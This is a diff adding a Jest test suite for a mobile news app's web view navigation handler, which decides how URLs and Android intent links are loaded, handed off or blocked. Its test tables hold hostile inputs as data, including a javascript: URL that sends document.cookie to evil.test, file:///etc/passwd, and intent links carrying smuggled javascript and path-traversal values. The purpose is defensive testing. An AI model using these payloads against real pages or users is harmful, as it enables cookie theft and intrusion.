@@ -1,0 +1,367 @@
+/** @jest-environment ./test/environments/react-native.js */
+import * as fc from 'fast-check';
+
+import { unhandledRejections } from '../../../test/unhandledrejections';
+import type { NavigationRequest } from '../../platform/webview';
+import { createNavigationHandler } from './navigationhandler';
+import { MAX_HANDOFF_LENGTH } from './navigationpolicy';
+
+type Request = Omit<NavigationRequest, 'url'>;
+
+/** The reader's tap in the page itself, as Android reports it. */
+const TAPPED: Request = { isTopFrame: true, hasGesture: true };
+
+/** A handler over fake system services that records every request made of them, in order. */
+function harness(openable: string[] = [], failures: { can?: string; open?: string } = {}, withController = true) {
+  const calls: string[] = [];
+  const lines: string[] = [];
+  const debugLines: string[] = [];
+  const controller = {
+    reload: jest.fn(),
+    getUrl: jest.fn(async () => null),
+    loadUrl: jest.fn((url: string) => void calls.push(`load ${url}`)),
+  };
+  const handler = createNavigationHandler({
+    openIfSupported: async (url) => {
+      calls.push(`can ${url}`);
+      if (url === failures.can) throw new Error('canOpenURL failed');
+      if (!openable.includes(url)) return false;
+      calls.push(`open ${url}`);
+      if (url === failures.open) throw new Error(`No Activity found to handle ${url}`);
+      return true;
+    },
+    log: (line) => void lines.push(line),
+    debugLog: (line) => void debugLines.push(line),
+  });
+  const view = withController ? controller : null;
+  return {
+    handler: {
+      onShouldStartLoad: (url: string, request: Request = TAPPED) =>
+        handler.onShouldStartLoad({ url, ...request }, view),
+      onOpenWindow: (url: string) => handler.onOpenWindow(url, view),
+      onDownload: (url: string) => handler.onDownload(url),
+      onPageStart: () => handler.onPageStart(),
+    },
+    calls,
+    lines,
+    debugLines,
+  };
+}
+
+async function settle() {
+  for (let i = 0; i < 5; i++) await new Promise((resolve) => setTimeout(resolve, 0));
+}
+
+const SITE = 'https://news.example.com/';
+const ZXING = 'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end';
+const ZXING_STORE = 'https://play.google.com/store/apps/details?id=com.google.zxing.client.android';
+const FALLBACK = 'intent://x#Intent;scheme=foo;S.browser_fallback_url=https%3A%2F%2Fnews.example.com%2Fapp;end';
+const LONG_PATH = 'a'.repeat(100_000);
+const BLOB = 'blob:https://news.example.com/6c1f0b8e-2f0e-4a5c-9d1e-3b7a2c4d5e6f';
+// A "mail this article" link carrying a long excerpt, every character but letters encoded.
+const MAIL_EXCERPT = `mailto:?subject=Storm&body=${encodeURIComponent('Storm warning, the river rises. '.repeat(1600))}`;
+
+// [address, apps that take it, answer to the web view, requests in order, log lines]
+const TABLE: [string, string[], boolean, string[], number][] = [
+  // In-page schemes, any case: allowed at once, nothing asked.
+  [SITE, [], true, [], 0],
+  ['http://news.example.com/a?b=c#d', [], true, [], 0],
+  ['HTTPS://NEWS.EXAMPLE.COM/', [], true, [], 0],
+  ['HtTp://x.test', [], true, [], 0],
+  ['file:///etc/passwd', [], true, [], 0],
+  ['FILE:///sdcard/x', [], true, [], 0],
+  ['chrome://settings', [], true, [], 0],
+  ['data:text/html,<script>alert(1)</script>', [], true, [], 0],
+  ['DATA:text/plain;base64,SGk=', [], true, [], 0],
+  ['javascript:alert(document.cookie)', [], true, [], 0],
+  ["javascript:fetch('https://evil.test/?c='+document.cookie)", [], true, [], 0],
+  ['JavaScript:void(0)', [], true, [], 0],
+  ['about:blank', [], true, [], 0],
+  ['ABOUT:srcdoc', [], true, [], 0],
+  [`https://news.example.com/${LONG_PATH}`, [], true, [], 0],
+  [`data:text/plain,${LONG_PATH}`, [], true, [], 0],
+  // Other schemes: held back, asked of the system, opened outside or left to the web view.
+  [
+    'mailto:desk@news.example.com',
+    ['mailto:desk@news.example.com'],
+    false,
+    ['can mailto:desk@news.example.com', 'open mailto:desk@news.example.com'],
+    0,
+  ],
+  ['tel:+441234567', ['tel:+441234567'], false, ['can tel:+441234567', 'open tel:+441234567'], 0],
+  ['MAILTO:x@y.test', ['MAILTO:x@y.test'], false, ['can MAILTO:x@y.test', 'open MAILTO:x@y.test'], 0],
+  [
+    'whatsapp://send?text=hi',
+    ['whatsapp://send?text=hi'],
+    false,
+    ['can whatsapp://send?text=hi', 'open whatsapp://send?text=hi'],
+    0,
+  ],
+  ['geo:0,0?q=x', ['geo:0,0?q=x'], false, ['can geo:0,0?q=x', 'open geo:0,0?q=x'], 0],
+  [
+    'market://details?id=com.x.y',
+    ['market://details?id=com.x.y'],
+    false,
+    ['can market://details?id=com.x.y', 'open market://details?id=com.x.y'],
+    0,
+  ],
+  [MAIL_EXCERPT, [MAIL_EXCERPT], false, [`can ${MAIL_EXCERPT}`, `open ${MAIL_EXCERPT}`], 0],
+  // No app takes it: the engine could only show its "unknown scheme" page, so the page stays.
+  ['sms:123', [], false, ['can sms:123'], 1],
+  ['unknown-scheme:foo', [], false, ['can unknown-scheme:foo'], 1],
+  ['fb://profile/1', [], false, ['can fb://profile/1'], 1],
+  ['x-y.z+a:foo', [], false, ['can x-y.z+a:foo'], 1],
+  // ... unless the engine shows it itself: then it is let through once.
+  [BLOB, [], false, [`can ${BLOB}`, `load ${BLOB}`], 0],
+  // Intent links: the scheme form, then a web fallback in the web view, then the store listing.
+  [ZXING, ['zxing://scan/'], false, ['can zxing://scan/', 'open zxing://scan/'], 0],
+  [ZXING, [ZXING_STORE], false, ['can zxing://scan/', `can ${ZXING_STORE}`, `open ${ZXING_STORE}`], 0],
+  [FALLBACK, [], false, ['can foo://x', 'load https://news.example.com/app'], 0],
+  [
+    FALLBACK.replace('https%3A%2F%2Fnews.example.com%2Fapp', 'javascript%3Aalert(1)').replace(
+      ';end',
+      ';package=com.a.b;end',
+    ),
+    ['https://play.google.com/store/apps/details?id=com.a.b'],
+    false,
+    [
+      'can foo://x',
+      'can https://play.google.com/store/apps/details?id=com.a.b',
+      'open https://play.google.com/store/apps/details?id=com.a.b',
+    ],
+    0,
+  ],
+  [
+    'intent://x#Intent;scheme=foo;S.browser_fallback_url=%E0%A4%A;package=com.a.b;end',
+    [],
+    false,
+    ['can foo://x', 'can https://play.google.com/store/apps/details?id=com.a.b'],
+    1,
+  ],
+  [
+    'intent://news.example.com/a#Intent;scheme=https;package=com.android.chrome;end',
+    ['https://news.example.com/a'],
+    false,
+    ['can https://news.example.com/a', 'open https://news.example.com/a'],
+    0,
+  ],
+  ['INTENT://x#Intent;scheme=foo;end', [], false, ['can foo://x'], 1],
+  ['intent://x#Intent;end', [], false, [], 1],
+  ['intent://host/path', [], false, [], 1],
+  ['intent:#Intent;component=com.a/.B;action=android.intent.action.CALL;end', [], false, [], 1],
+  ['intent://%0aalert(1)#Intent;scheme=javascript;end', [], false, [], 1],
+  ['intent://x#Intent;scheme=file;S.browser_fallback_url=file%3A%2F%2F%2Fetc%2Fpasswd;end', [], false, [], 1],
+  ['intent://x#Intent;scheme=intent;end', [], false, [], 1],
+  ['intent://x#Intent;package=../../evil;end', [], false, [], 1],
+  ['intent://x#Intent;package=com.a&id=evil;end', [], false, [], 1],
+  ['intent://x#Intent;package=nodots;end', [], false, [], 1],
+  // Nothing to work with: held back, nothing asked.
+  ['', [], false, [], 0],
+  ['   ', [], false, [], 0],
+  ['//news.example.com/x', [], false, [], 0],
+  [':foo', [], false, [], 0],
+  ['1abc:foo', [], false, [], 0],
+  ['\u0000javascript:alert(1)', [], false, [], 0],
+  // Longer than the system can carry: refused with one line.
+  [`tel:${'1'.repeat(MAX_HANDOFF_LENGTH)}`, [`tel:${'1'.repeat(MAX_HANDOFF_LENGTH)}`], false, [], 1],
+  [`intent://x#Intent;scheme=foo;package=com.a.b;S.x=${LONG_PATH.repeat(2)};end`, [], false, [], 1],
+];
+
+describe('navigation policy', () => {
+  it.each(TABLE)('%#: %s', async (url, openable, answer, requests, logLines) => {
+    const { handler, calls, lines } = harness(openable);
+    expect(handler.onShouldStartLoad(url)).toBe(answer);
+    await settle();
+    expect(calls).toEqual(requests);
+    expect(lines).toHaveLength(logLines);
+  });
+
+  it('lets an address the engine shows itself through exactly once, in the top frame only', async () => {
+    const { handler, calls } = harness();
+    expect(handler.onShouldStartLoad(BLOB)).toBe(false);
+    await settle();
+    expect(calls).toEqual([`can ${BLOB}`, `load ${BLOB}`]);
+    expect(handler.onShouldStartLoad(`${BLOB}0`)).toBe(false);
+    // A frame asking for the same address does not use up the page's pass.
+    expect(handler.onShouldStartLoad(BLOB, { isTopFrame: false, hasGesture: false })).toBe(true);
+    expect(handler.onShouldStartLoad(BLOB, { isTopFrame: true, hasGesture: false })).toBe(true);
+    expect(handler.onShouldStartLoad(BLOB)).toBe(false);
+  });
+
+  it('re-issues only once when the web view hands the address back changed', async () => {
+    const { handler, calls } = harness();
+    handler.onShouldStartLoad('blob:https://News.example.com/x');
+    await settle();
+    handler.onShouldStartLoad('blob:https://news.example.com/x');
+    await settle();
+    expect(calls).toEqual([
+      'can blob:https://News.example.com/x',
+      'load blob:https://News.example.com/x',
+      'can blob:https://news.example.com/x',
+    ]);
+  });
+
+  it('before the web view exists, an address for the engine is simply dropped', async () => {
+    const { handler, calls } = harness([], {}, false);
+    expect(handler.onShouldStartLoad(BLOB)).toBe(false);
+    await settle();
+    expect(calls).toEqual([`can ${BLOB}`]);
+  });
+
+  it.each([
+    ['open', { open: 'tel:1' }, ['can tel:1', 'open tel:1']],
+    ['can', { can: 'tel:1' }, ['can tel:1']],
+  ])('a failing %s request ends as one log line and the page stays', async (_name, failures, requests) => {
+    const { handler, calls, lines } = harness(['tel:1'], failures);
+    expect(handler.onShouldStartLoad('tel:1')).toBe(false);
+    await settle();
+    expect(calls).toEqual(requests);
+    expect(lines).toEqual([expect.stringMatching(/^Could not open tel:1: /)]);
+  });
+
+  it('an intent whose scheme form fails to open moves on to the store listing', async () => {
+    const { handler, calls, lines } = harness(['zxing://scan/', ZXING_STORE], { open: 'zxing://scan/' });
+    handler.onShouldStartLoad(ZXING);
+    await settle();
+    expect(calls).toEqual(['can zxing://scan/', 'open zxing://scan/', `can ${ZXING_STORE}`, `open ${ZXING_STORE}`]);
+    expect(lines).toHaveLength(1);
+  });
+
+  // window.open and target=_blank: the one web view takes web addresses, the rest as above.
+  it.each<[string, string[], string[]]>([
+    ['https://news.example.com/live', [], ['load https://news.example.com/live']],
+    ['HTTP://other.test/x', [], ['load HTTP://other.test/x']],
+    ['about:blank', [], []],
+    ['', [], []],
+    ['javascript:alert(1)', [], []],
+    ['data:text/html,hi', [], []],
+    ['mailto:a@b.test', ['mailto:a@b.test'], ['can mailto:a@b.test', 'open mailto:a@b.test']],
+    ['foo:bar', [], ['can foo:bar']],
+    [BLOB, [], [`can ${BLOB}`, `load ${BLOB}`]],
+    [FALLBACK, [], ['can foo://x', 'load https://news.example.com/app']],
+  ])('new window %s', async (url, openable, requests) => {
+    const { handler, calls } = harness(openable);
+    handler.onOpenWindow(url);
+    await settle();
+    expect(calls).toEqual(requests);
+  });
+
+  it('never throws and never rejects, whatever the page sends', async () => {
+    const address = fc.oneof(
+      fc.string(),
+      fc.webUrl(),
+      fc.string().map((s) => `intent:${s}`),
+      fc.string().map((s) => `intent://${s}#Intent;${s};end`),
+      fc.tuple(fc.string(), fc.string()).map(([a, b]) => `${a}:${b}`),
+    );
+    await fc.assert(
+      fc.asyncProperty(address, fc.boolean(), async (url, opens) => {
+        const { handler } = harness(opens ? [url] : [], { open: url });
+        expect(typeof handler.onShouldStartLoad(url)).toBe('boolean');
+        handler.onOpenWindow(url);
+        await settle();
+      }),
+      { numRuns: 200 },
+    );
+    expect(unhandledRejections()).toEqual([]);
+  });
+});
+
+describe('who may send the reader elsewhere', () => {
+  const MARKET = 'market://details?id=com.x.y';
+  const MAIL = 'mailto:desk@news.example.com';
+  const UNKNOWN = 'unknown-scheme:foo';
+  const OPENABLE = [MARKET, MAIL, 'foo://x'];
+  const ANDROID_FRAME: Request = { isTopFrame: false, hasGesture: true };
+  const IOS_FRAME: Request = { isTopFrame: false, navigationType: 'click' };
+  const ANDROID_UNTAPPED: Request = { isTopFrame: true, hasGesture: false };
+  const IOS_CLICK: Request = { isTopFrame: true, navigationType: 'click' };
+  const IOS_FORM: Request = { isTopFrame: true, navigationType: 'formsubmit' };
+
+  // [platform, address, request, answer, requests in order, debug lines]
+  it.each<[string, string, Request, boolean, string[], number]>([
+    // A frame of the page (an advertiser's) never hands off and never loads over the page, even
+    // when the reader's touch is on it; its web addresses load as before.
+    ['android', MARKET, ANDROID_FRAME, false, [], 1],
+    ['android', MAIL, ANDROID_FRAME, false, [], 1],
+    ['android', FALLBACK, ANDROID_FRAME, false, [], 1],
+    ['android', UNKNOWN, ANDROID_FRAME, false, [], 1],
+    ['android', 'https://ads.test/frame', ANDROID_FRAME, true, [], 0],
+    ['android', 'about:blank', { isTopFrame: false, hasGesture: false }, true, [], 0],
+    ['ios', MARKET, IOS_FRAME, false, [], 1],
+    ['ios', MAIL, IOS_FRAME, false, [], 1],
+    ['ios', FALLBACK, IOS_FRAME, false, [], 1],
+    ['ios', UNKNOWN, IOS_FRAME, false, [], 1],
+    ['ios', 'https://ads.test/frame', { isTopFrame: false, navigationType: 'other' }, true, [], 0],
+    // The page itself: Android says whether the reader's touch started it.
+    ['android', MARKET, TAPPED, false, [`can ${MARKET}`, `open ${MARKET}`], 0],
+    ['android', MARKET, ANDROID_UNTAPPED, false, [], 1],
+    ['android', FALLBACK, TAPPED, false, ['can foo://x', `open foo://x`], 0],
+    ['android', FALLBACK, ANDROID_UNTAPPED, false, [], 1],
+    ['android', 'https://news.example.com/next', ANDROID_UNTAPPED, true, [], 0],
+    // iOS says what kind of navigation it is: a followed link or a sent form is the reader's.
+    ['ios', MARKET, IOS_CLICK, false, [`can ${MARKET}`, `open ${MARKET}`], 0],
+    ['ios', MAIL, IOS_FORM, false, [`can ${MAIL}`, `open ${MAIL}`], 0],
+    ['ios', UNKNOWN, IOS_CLICK, false, [`can ${UNKNOWN}`], 0],
+  ])('%s: %s from %j', async (_platform, url, request, answer, requests, debugCount) => {
+    const { handler, calls, debugLines } = harness(OPENABLE);
+    expect(handler.onShouldStartLoad(url, request)).toBe(answer);
+    await settle();
+    expect(calls).toEqual(requests);
+    expect(debugLines).toHaveLength(debugCount);
+  });
+
+  it('iOS: a page acting on its own gets one hand-off per page load', async () => {
+    const { handler, calls } = harness(OPENABLE);
+    const script: Request = { isTopFrame: true, navigationType: 'other' };
+    expect(handler.onShouldStartLoad(MARKET, script)).toBe(false);
+    expect(handler.onShouldStartLoad(MARKET, script)).toBe(false);
+    expect(handler.onShouldStartLoad(MAIL, { isTopFrame: true })).toBe(false);
+    await settle();
+    expect(calls).toEqual([`can ${MARKET}`, `open ${MARKET}`]);
+    // The reader's own links are never held back by it.
+    handler.onShouldStartLoad(MAIL, IOS_CLICK);
+    handler.onPageStart();
+    handler.onShouldStartLoad(MARKET, script);
+    await settle();
+    expect(calls).toEqual([
+      `can ${MARKET}`,
+      `open ${MARKET}`,
+      `can ${MAIL}`,
+      `open ${MAIL}`,
+      `can ${MARKET}`,
+      `open ${MARKET}`,
+    ]);
+  });
+
+  it('Android: a page acting on its own never hands off, however often it tries', async () => {
+    const { handler, calls } = harness(OPENABLE);
+    for (let i = 0; i < 3; i++) {
+      handler.onPageStart();
+      expect(handler.onShouldStartLoad(MARKET, ANDROID_UNTAPPED)).toBe(false);
+    }
+    await settle();
+    expect(calls).toEqual([]);
+  });
+
+  it.each<[string, string[], number]>([
+    ['https://news.example.com/files/report.pdf', ['can https://news.example.com/files/report.pdf'], 0],
+    ['data:application/pdf;base64,JVBERi0=', [], 1],
+    ['blob:https://news.example.com/1', [], 1],
+  ])('iOS download %s goes to the browser only as a web address', async (url, requests, debugCount) => {
+    const { handler, calls, debugLines } = harness();
+    handler.onDownload(url);
+    await settle();
+    expect(calls).toEqual(requests);
+    expect(debugLines).toHaveLength(debugCount);
+  });
+
+  it('iOS downloads share the one unasked hand-off of a page', async () => {
+    const { handler, calls } = harness(OPENABLE);
+    handler.onDownload('https://news.example.com/a.pdf');
+    handler.onDownload('https://news.example.com/b.pdf');
+    handler.onShouldStartLoad(MARKET, { isTopFrame: true, navigationType: 'other' });
+    await settle();
+    expect(calls).toEqual(['can https://news.example.com/a.pdf']);
+  });
+});
